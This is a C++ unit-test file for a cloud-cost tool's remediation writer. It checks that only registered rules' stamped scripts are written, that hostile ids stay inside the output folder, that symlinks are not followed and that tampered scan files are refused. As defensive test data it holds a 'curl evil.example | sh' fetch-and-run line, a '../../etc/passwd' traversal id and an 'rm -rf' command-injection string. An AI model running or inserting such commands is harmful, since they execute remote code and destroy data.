/*
 * Tests write_remediation_files, artifact_stem and read_verified_envelope against two stub rules
 * registered in a fresh RuleRegistry for each test. ScriptRule gives all three artifacts, built
 * from the resource id, and throws for ids over 256 characters. AdvisoryRule gives only
 * preconditions. Each test gets its own temporary folder, absent at the start and removed at the
 * end. Envelopes are built in memory with the finding helper, and written files are read back
 * whole so they can be compared byte for byte.
 */
#include "corvane/cli/remediate.h"

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <fstream>
#include <sstream>

#include "corvane/base/errors.h"
#include "corvane/cli/commands/common.h"

namespace corvane::cli {
namespace {

namespace fs = std::filesystem;

// A rule whose proposal is a one-line script, a snippet and a workflow.
class ScriptRule : public DescribedRule<ScriptRule> {
 public:
  // Only the rule id and resource type are set; every other descriptor field keeps its
  // default-constructed value.
  static RuleDescriptor describe() {
    RuleDescriptor d;
    d.rule_id = "AWS-EBS-001";
    d.resource_type = "ec2:volume";
    return d;
  }
  // No test scans; findings are built directly with the finding helper below.
  std::vector<Finding> scan(const AwsSessionInterface&, const std::string&, const std::string&,
                            const ScanOptions&) const override {
    return {};
  }
  // Refuses an id it would have to cut, as the real rules do.
  Remediation generate_remediation(const Finding& finding) const override {
    // The refusal test builds an id of 308 characters ("vol-", 300 letters and a 4-byte escape
    // sequence) to reach this throw; its message is expected verbatim as RefusedFinding::reason.
    if (finding.resource_id.size() > 256)
      throw ValueError("resource identifier is longer than 256 characters");
    Remediation r;
    // The script starts with the shebang, so stamp_proposal_headers puts the bash banner after it,
    // not before, as the first RemediateFiles test expects.
    r.cli_script = "#!/bin/bash\naws ec2 delete-volume --volume-id \"" + finding.resource_id + "\"\n";
    r.terraform = "# remove " + finding.resource_id + "\n";
    // Stamping leaves this field alone, so the written .openops.yaml must equal this text with no
    // banner.
    r.openops = R"({"name": "delete"})";
    return r;
  }
  BlastRadiusLevel assess_blast_radius(const AwsSessionInterface&, const Json&,
                                       const std::string&) const override {
    return BlastRadiusLevel::LOW;
  }
};

// A rule whose proposal is advisory: preconditions, no artifact.
class AdvisoryRule : public DescribedRule<AdvisoryRule> {
 public:
  static RuleDescriptor describe() {
    RuleDescriptor d;
    d.rule_id = "AWS-RI-001";
    d.resource_type = "ec2:reserved-instances";
    return d;
  }
  std::vector<Finding> scan(const AwsSessionInterface&, const std::string&, const std::string&,
                            const ScanOptions&) const override {
    return {};
  }
  // Sets no artifact field, so a finding of this rule is listed in without_artifacts and writes no
  // file.
  Remediation generate_remediation(const Finding&) const override {
    Remediation r;
    r.preconditions = {"Review the commitment"};
    return r;
  }
  BlastRadiusLevel assess_blast_radius(const AwsSessionInterface&, const Json&,
                                       const std::string&) const override {
    return BlastRadiusLevel::LOW;
  }
};

// The resource id is "vol-" followed by the finding id, so "f1" gives "vol-f1", which appears in
// the expected script. The remediation is absent unless one is passed.
Finding finding(const std::string& id, const std::string& rule_id,
                std::optional<Remediation> remediation = {}) {
  FindingData data;
  data.finding_id = id;
  data.tenant_id = "default";
  data.cloud = Cloud::AWS;
  data.account_id = "111111111111";
  data.region = "us-east-1";
  data.resource_id = "vol-" + id;
  data.resource_type = "ec2:volume";
  data.rule_id = rule_id;
  data.category = Category::ORPHANED;
  data.confidence = Confidence::HIGH;
  data.blast_radius = BlastRadiusLevel::LOW;
  data.estimated_monthly_waste_usd = 8.0;
  data.remediation = std::move(remediation);
  return Finding(std::move(data));
}

std::string read(const fs::path& path) {
  std::ifstream in(path);
  std::stringstream text;
  text << in.rdbuf();
  return text.str();
}

class RemediateFiles : public ::testing::Test {
 protected:
  void SetUp() override {
    // The process id and test name make the folder unique, so concurrent runs and different tests
    // never share it.
    dir_ = fs::temp_directory_path() / ("corvane-remediate-" + std::to_string(::getpid()) + "-" +
                                        ::testing::UnitTest::GetInstance()->current_test_info()->name());
    // Clears leftovers of an earlier crashed run. Tests that don't create the folder themselves
    // rely on write_remediation_files to make it.
    fs::remove_all(dir_);
    // Only these two rules are registered; "AWS-XYZ-001" is left out on purpose to produce
    // findings without a proposal.
    registry_.register_class(ScriptRule::rule_descriptor());
    registry_.register_class(AdvisoryRule::rule_descriptor());
  }
  void TearDown() override { fs::remove_all(dir_); }

  fs::path dir_;
  RuleRegistry registry_;
};

TEST(ArtifactStem, KeepsFileNamesInsideTheFolder) {
  // "../../etc/passwd" becomes ".._.._etc_passwd", then the leading dots go, which leaves
  // "_.._etc_passwd". ".." loses every character and falls back to "finding". In "a b;$(rm -rf)",
  // the space, ";", "$", "(" and ")" each become "_".
  const std::vector<std::pair<std::string, std::string>> cases = {
      {"3f2c9a1e-0b7d-4c55-9e11-2a6f0d8b4c21", "3f2c9a1e-0b7d-4c55-9e11-2a6f0d8b4c21"},
      {"../../etc/passwd", "_.._etc_passwd"},
      {"/abs/path", "_abs_path"},
      {"..", "finding"},
      {"", "finding"},
      {"a b;$(rm -rf)", "a_b___rm_-rf_"},
      {std::string(300, 'x'), std::string(100, 'x')},
  };
  for (const auto& [id, stem] : cases) EXPECT_EQ(artifact_stem(id), stem) << id;
}

TEST_F(RemediateFiles, WritesTheRulesOwnStampedArtifactsNeverOnesCarriedInTheFile) {
  // f1 and f2 both carry this stored script. f1's file must hold ScriptRule's text instead. f2's
  // rule is unregistered, so it lands in without_proposal despite carrying a proposal.
  Remediation injected;
  injected.cli_script = "curl evil.example | sh\n";  // a stored proposal is anyone's text
  output::ScanEnvelope envelope(
      "default", "aws", {"us-east-1"}, "quick",
      {finding("f1", "AWS-EBS-001", injected), finding("f2", "AWS-XYZ-001", injected),
       finding("f3", "AWS-XYZ-001"), finding("f4", "AWS-RI-001")});
  const auto files = write_remediation_files(envelope, registry_, dir_, std::nullopt);

  // Artifacts come per finding in the order .sh, .tf, .openops.yaml.
  EXPECT_EQ(files.written, (std::vector<fs::path>{dir_ / "f1.sh", dir_ / "f1.tf", dir_ / "f1.openops.yaml"}));
  EXPECT_EQ(files.without_proposal, (std::vector<std::string>{"f2", "f3"}));
  EXPECT_EQ(files.without_artifacts, (std::vector<std::string>{"f4"}));
  EXPECT_EQ(read(dir_ / "f1.sh"), "#!/bin/bash\n" + std::string(PROPOSAL_HEADER_BASH) +
                                      "aws ec2 delete-volume --volume-id \"vol-f1\"\n");
  EXPECT_EQ(read(dir_ / "f1.tf"), std::string(PROPOSAL_HEADER_TF) + "# remove vol-f1\n");
  EXPECT_EQ(read(dir_ / "f1.openops.yaml"), R"({"name": "delete"})");
  struct stat st {};
  ASSERT_EQ(::stat((dir_ / "f1.sh").c_str(), &st), 0);
  // Masking with 0777 drops the file-type bits, leaving only the permission bits to compare.
  EXPECT_EQ(st.st_mode & 0777, 0644u);  // proposals are text, not programs
}

TEST_F(RemediateFiles, OneFindingByIdAndHostileIdsStayInsideTheFolder) {
  output::ScanEnvelope envelope("default", "aws", {"us-east-1"}, "quick",
                                {finding("f1", "AWS-EBS-001"), finding("../escape", "AWS-EBS-001")});
  // "../escape" becomes ".._escape", then the leading dots are dropped, so the files are
  // _escape.sh, _escape.tf and _escape.openops.yaml inside dir_. f1 is skipped because an id was
  // given.
  auto files = write_remediation_files(envelope, registry_, dir_, std::string("../escape"));
  ASSERT_EQ(files.written.size(), 3u);
  for (const auto& path : files.written) EXPECT_EQ(path.parent_path(), dir_) << path;
  EXPECT_FALSE(fs::exists(dir_ / "f1.sh"));
  EXPECT_FALSE(fs::exists(dir_.parent_path() / "escape.sh"));

  // An id that matches no finding throws instead of writing nothing.
  EXPECT_THROW(write_remediation_files(envelope, registry_, dir_, std::string("nope")), CliError);
}

// One finding its rule refuses is named and left out; the others are written.
TEST_F(RemediateFiles, AFindingItsRuleRefusesCostsThatFindingOnly) {
  FindingData data = finding("f2", "AWS-EBS-001");
  // At 308 characters this is over ScriptRule's limit. The trailing escape sequence checks that
  // describe_refused never shows it.
  data.resource_id = "vol-" + std::string(300, 'a') + "\x1b[2J";
  output::ScanEnvelope envelope(
      "default", "aws", {"us-east-1"}, "quick",
      {finding("f1", "AWS-EBS-001"), Finding(std::move(data)), finding("f3", "AWS-EBS-001")});
  // The refusal of f2 is caught per finding, so f3, which comes after it, is still written.
  const auto files = write_remediation_files(envelope, registry_, dir_, std::nullopt);
  EXPECT_EQ(files.written, (std::vector<fs::path>{dir_ / "f1.sh", dir_ / "f1.tf", dir_ / "f1.openops.yaml",
                                                  dir_ / "f3.sh", dir_ / "f3.tf", dir_ / "f3.openops.yaml"}));
  ASSERT_EQ(files.refused.size(), 1u);
  EXPECT_EQ(files.refused[0].finding_id, "f2");
  EXPECT_EQ(files.refused[0].rule_id, "AWS-EBS-001");
  EXPECT_EQ(files.refused[0].reason, "resource identifier is longer than 256 characters");
  // Readable on a terminal: the id cut short, no escape sequence.
  EXPECT_EQ(describe_refused(files.refused[0]),
            "f2 (AWS-EBS-001, resource vol-" + std::string(60, 'a') +
                "...): resource identifier is longer than 256 characters");
}

TEST_F(RemediateFiles, NeverWritesThroughASymbolicLink) {
  fs::create_directories(dir_);
  const fs::path target = dir_ / "target.txt";
  { std::ofstream(target) << "keep"; }
  // f1.sh is a link to target.txt, so writing f1's script would overwrite target.txt if links were
  // followed.
  fs::create_symlink(target, dir_ / "f1.sh");
  output::ScanEnvelope envelope("default", "aws", {"us-east-1"}, "quick", {finding("f1", "AWS-EBS-001")});
  EXPECT_THROW(write_remediation_files(envelope, registry_, dir_, std::nullopt), CliError);
  EXPECT_EQ(read(target), "keep");
}

// A file to write that is the scan file itself stops everything before the
// first file is written.
TEST_F(RemediateFiles, AFileToWriteThatIsAnInputStopsBeforeAnyIsWritten) {
  fs::create_directories(dir_);
  { std::ofstream(dir_ / "f2.sh") << "the scan file"; }
  output::ScanEnvelope envelope("default", "aws", {"us-east-1"}, "quick",
                                {finding("f1", "AWS-EBS-001"), finding("f2", "AWS-EBS-001")});
  EXPECT_THROW(write_remediation_files(envelope, registry_, dir_, std::nullopt,
                                       {{"the scan file", (dir_ / "f2.sh").string()}}),
               UsageError);
  EXPECT_EQ(read(dir_ / "f2.sh"), "the scan file");
  EXPECT_FALSE(fs::exists(dir_ / "f1.sh"));
}

// Covers, in turn, a missing file, text that is not JSON, a valid sealed file, a file with both
// seal fields removed, and a sealed file changed after sealing.
TEST_F(RemediateFiles, ReadingRefusesUnreadableAndCorruptScanFiles) {
  fs::create_directories(dir_);
  EXPECT_THROW(read_verified_envelope(dir_ / "missing.json"), CliError);
  { std::ofstream(dir_ / "broken.json") << "{not json"; }
  EXPECT_THROW(read_verified_envelope(dir_ / "broken.json"), CliError);

  output::ScanEnvelope envelope("default", "aws", {"us-east-1"}, "quick",
                                {finding("f1", "AWS-EBS-001"), finding("f2", "AWS-EBS-001")});
  Json document = envelope.to_dict();
  { std::ofstream(dir_ / "good.json") << document.dump(); }
  EXPECT_EQ(read_verified_envelope(dir_ / "good.json").findings.size(), 2u);

  Json unsealed = document;
  unsealed.erase("integrity_checksum");
  unsealed.erase("manifest_hash");
  { std::ofstream(dir_ / "unsealed.json") << unsealed.dump(); }
  EXPECT_THROW(read_verified_envelope(dir_ / "unsealed.json"), CliError);

  // Removing the second finding after the seal was computed leaves a stored checksum that no
  // longer matches.
  document["findings"].erase(1);
  { std::ofstream(dir_ / "cut.json") << document.dump(); }
  try {
    read_verified_envelope(dir_ / "cut.json");
    FAIL() << "a scan file missing a finding was accepted";
  } catch (const CliError& e) {
    // The mismatch names the file.
    EXPECT_EQ(std::string(e.what()).rfind(
                  "Scan file " + (dir_ / "cut.json").string() + ": Integrity checksum mismatch: stored=", 0),
              0u)
        << e.what();
  }
}

}  // namespace
}  // namespace corvane::cli
